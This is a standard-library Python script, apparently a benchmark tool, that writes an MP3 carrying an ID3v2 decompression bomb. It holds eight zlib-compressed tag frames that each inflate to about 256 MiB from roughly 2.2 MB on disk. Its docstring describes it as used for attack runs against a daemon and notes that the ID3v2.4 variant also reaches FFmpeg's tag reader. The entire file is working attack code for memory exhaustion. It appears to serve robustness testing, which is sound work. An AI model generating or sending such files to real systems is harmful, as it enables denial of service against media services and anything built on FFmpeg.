#!/usr/bin/env python3
"""Writes an MP3 whose ID3v2 tag holds zlib-compressed frames that inflate far past their size.

    python3 bench/make_id3_bomb.py OUT.mp3 [--audio IN.mp3] [--version 3|4] [--frames 8]
        [--inflated-mib 256]

By default: 8 frames (TIT2, TPE1, TALB, TCON, TYER, TRCK, COMM, APIC) of 256 MiB each once
inflated, about 2.2 MB on disk, in front of an ordinary MP3. The frames are compressed the way
taggers mark it: ID3v2.3 sets the frame's compression flag (0x80) and puts the inflated size in
4 bytes in front of the zlib data; ID3v2.4 sets compression and the data length indicator
(0x08 | 0x01) with the size as a synchsafe number (so at most 2^28 - 1 bytes). The zlib data is
a run of the same byte: 1 MiB is compressed once and its blocks repeated, so making the file
takes a moment and little memory. The audio is IN.mp3 (its own ID3v2 tag is left out), else
5 s of a sine made by the `ffmpeg` tool. Standard library only; used by hand for attack runs
against a daemon (not part of the test suite).

The default, ID3v2.3, is inflated by the daemon's own tag reader only. FFmpeg's ID3v2 reader
(every file FFmpeg opens, the info command's probe and the audio stream included) inflates
compressed frames that carry the 2.4 flags, so --version 4 reaches it too.
"""

import argparse
import os
import subprocess
import sys
import tempfile
import zlib

CHUNK = 1 << 20


def synchsafe(value):
    if value >= 1 << 28:
        raise ValueError("a synchsafe number holds 28 bits")
    return bytes((value >> shift) & 0x7F for shift in (21, 14, 7, 0))


def deflate_alone(data):
    """Raw deflate blocks of data that refer to nothing before them, ending byte-aligned."""
    c = zlib.compressobj(9, zlib.DEFLATED, -15, 9, zlib.Z_RLE)
    return c.compress(data) + c.flush(zlib.Z_FULL_FLUSH)


def zlib_bomb(prefix, total, fill=b"A"):
    """zlib data of prefix followed by fill bytes up to total bytes in all."""
    parts = [b"\x78\xda", deflate_alone(prefix)]
    check = zlib.adler32(prefix)
    left = total - len(prefix)
    chunk = fill * CHUNK
    block = deflate_alone(chunk)
    while left >= CHUNK:
        parts.append(block)
        check = zlib.adler32(chunk, check)
        left -= CHUNK
    tail = fill * left
    parts.append(deflate_alone(tail))
    check = zlib.adler32(tail, check)
    end = zlib.compressobj(9, zlib.DEFLATED, -15)
    parts.append(end.flush(zlib.Z_FINISH))  # the final, empty block
    parts.append(check.to_bytes(4, "big"))
    return b"".join(parts)


def frame_prefixes():
    """Frame id and the start of its inflated body; the rest is filler."""
    latin1 = b"\x00"
    return [
        (b"TIT2", latin1),
        (b"TPE1", latin1),
        (b"TALB", latin1),
        (b"TCON", latin1),
        (b"TYER", latin1),
        (b"TRCK", latin1),
        (b"COMM", latin1 + b"eng" + b"\x00"),
        # A front cover whose "picture" starts as a PNG does.
        (b"APIC", latin1 + b"image/png\x00" + b"\x03" + b"\x00" + b"\x89PNG\r\n\x1a\n"),
    ]


def compressed_frame(version, frame_id, prefix, inflated):
    data = zlib_bomb(prefix, inflated)
    if version == 3:
        body = inflated.to_bytes(4, "big") + data
        return frame_id + len(body).to_bytes(4, "big") + b"\x00\x80" + body
    body = synchsafe(inflated) + data
    return frame_id + synchsafe(len(body)) + b"\x00\x09" + body


def id3_tag(version, frames):
    body = b"".join(frames)
    return b"ID3" + bytes((version, 0, 0)) + synchsafe(len(body)) + body


def without_id3v2(audio):
    if audio[:3] != b"ID3" or len(audio) < 10:
        return audio
    size = 0
    for b in audio[6:10]:
        size = (size << 7) | (b & 0x7F)
    footer = 10 if audio[5] & 0x10 else 0
    return audio[10 + size + footer :]


def sine_mp3():
    with tempfile.TemporaryDirectory() as folder:
        path = os.path.join(folder, "sine.mp3")
        subprocess.run(
            ["ffmpeg", "-nostdin", "-v", "error", "-y", "-f", "lavfi", "-i",
             "sine=frequency=440:duration=5", "-c:a", "libmp3lame", "-b:a", "128k",
             "-id3v2_version", "0", path],
            check=True)
        with open(path, "rb") as f:
            return f.read()


def main():
    parser = argparse.ArgumentParser(description=__doc__.splitlines()[0])
    parser.add_argument("out")
    parser.add_argument("--audio", help="an ordinary MP3 to put behind the tag")
    parser.add_argument("--version", type=int, choices=(3, 4), default=3)
    parser.add_argument("--frames", type=int, default=8, choices=range(1, 9))
    parser.add_argument("--inflated-mib", type=int, default=256)
    args = parser.parse_args()

    # A synchsafe data length stops one byte short of 256 MiB.
    inflated = min(args.inflated_mib * CHUNK, (1 << 28) - 1)
    frames = [compressed_frame(args.version, fid, prefix, inflated)
              for fid, prefix in frame_prefixes()[: args.frames]]
    if args.audio:
        with open(args.audio, "rb") as f:
            audio = without_id3v2(f.read())
    else:
        audio = sine_mp3()
    with open(args.out, "wb") as f:
        f.write(id3_tag(args.version, frames) + audio)
    print("%s: %d bytes, %d frames of %d bytes inflated (ID3v2.%d)"
          % (args.out, os.path.getsize(args.out), len(frames), inflated, args.version))
    return 0


if __name__ == "__main__":
    sys.exit(main())
